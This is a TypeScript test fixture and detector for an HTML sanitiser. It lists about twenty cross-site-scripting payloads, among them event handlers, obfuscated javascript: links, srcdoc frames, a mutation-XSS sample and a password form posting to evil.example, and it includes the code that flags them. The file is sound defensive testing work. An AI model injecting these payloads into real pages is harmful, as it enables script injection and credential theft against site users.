/** Markup that must never run script, load a frame or post a form once it has been shown. */
export const HOSTILE_MARKUP: [string, string][] = [
  ['a script element', '<p>Hi</p><script>window.__hostile = 1</script>'],
  ['a script in the head', '<html><head><script>window.__hostile = 1</script></head><body>x</body></html>'],
  ['a picture with an error handler', '<img src="x" onerror="window.__hostile = 1">'],
  ['a link with a click handler', '<a href="https://ok.example/" onclick="window.__hostile = 1">ok</a>'],
  ['a javascript: link', '<a href="javascript:window.__hostile = 1">tap</a>'],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:window.__hostile = 1">tap</a>'],
  ['a javascript: link hidden by a tab entity', '<a href="java&#x09;script:window.__hostile = 1">tap</a>'],
  ['a data: page link', '<a href="data:text/html,&lt;script&gt;window.__hostile = 1&lt;/script&gt;">tap</a>'],
  ['a javascript: address kept as data', '<a data-href="javascript:window.__hostile = 1">tap</a>'],
  ['a hover handler', '<div onmouseover="window.__hostile = 1">hover</div>'],
  ['a frame', '<iframe src="https://evil.example/"></iframe>'],
  ['a frame with its own document', '<iframe srcdoc="&lt;script&gt;parent.__hostile = 1&lt;/script&gt;"></iframe>'],
  ['an SVG load handler', '<svg onload="window.__hostile = 1"><circle r="1"></circle></svg>'],
  ['a plug-in', '<object data="https://evil.example/p"></object><embed src="https://evil.example/p">'],
  [
    'a form asking for the password',
    '<form action="https://evil.example/"><input name="password"><button>Go</button></form>',
  ],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="https://evil.example/"><a href="x">x</a>'],
  ['a style sheet', '<style>body { display: none }</style><p>x</p>'],
  [
    'markup that changes when parsed again',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile = 1">',
  ],
  ['a template', '<template><img src=x onerror="window.__hostile = 1"></template>'],
];

/**
 * Compared with `localName`, which is lower case for parsed HTML elements. The element alone is
 * enough to be reported, whatever its attributes or content; a template's content is out of reach
 * of `querySelectorAll`, so the template itself has to count.
 */
const FORBIDDEN_ELEMENTS = new Set([
  'script',
  'iframe',
  'frame',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'svg',
  'math',
  'style',
  'base',
  'meta',
  'link',
  'template',
  'noscript',
]);
/**
 * `data-href` is listed because the tap listener hands its value to the link opener, although the
 * browser itself never follows it.
 */
const ADDRESS_ATTRIBUTES = ['href', 'src', 'data-href', 'action', 'formaction', 'xlink:href'];
/**
 * Tested after blanks are removed, so the anchor at the start holds. `data:` counts in every
 * listed attribute, a picture's `src` included.
 */
const UNSAFE_SCHEME = /^(?:javascript|vbscript|data):/i;

/**
 * Every part of shown markup that could run script, load a frame or send a form: forbidden elements, event
 * handler attributes and unsafe addresses. Empty when the markup is harmless.
 */
export function executableParts(html: string): string[] {
  // Scripts inserted through `innerHTML` do not run, so parsing a script sample merely creates the
  // element to be found.
  const holder = document.createElement('div');
  // Parsed as the screen would when it shows the text.
  holder.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(holder.querySelectorAll('*'))) {
    const tag = element.localName;
    if (FORBIDDEN_ELEMENTS.has(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // Browsers ignore tabs and line breaks inside a scheme and blanks before it.
      // `java&#x09;script:` arrives here with a real tab and becomes `javascript:`; the leading
      // blank of ` JaVaScRiPt:` goes too, and the pattern ignores case.
      const compact = attribute.value.replace(/[\u0000-\u0020]/g, '');
      // The prefix covers every event handler without a list of names; `srcdoc` is a whole
      // document in an attribute.
      if (name.startsWith('on') || name === 'srcdoc') {
        found.push(`${tag}[${name}]`);
      } else if (ADDRESS_ATTRIBUTES.includes(name) && UNSAFE_SCHEME.test(compact)) {
        // Reports the value as written, not the compacted one, so a failing test shows the real
        // markup.
        found.push(`${tag}[${name}=${attribute.value}]`);
      }
    }
  }
  // Entries follow document order, and one element can add several. The password form sample gives
  // `<form>`, `<input>`, `<button>`; its https `action` adds nothing.
  return found;
}
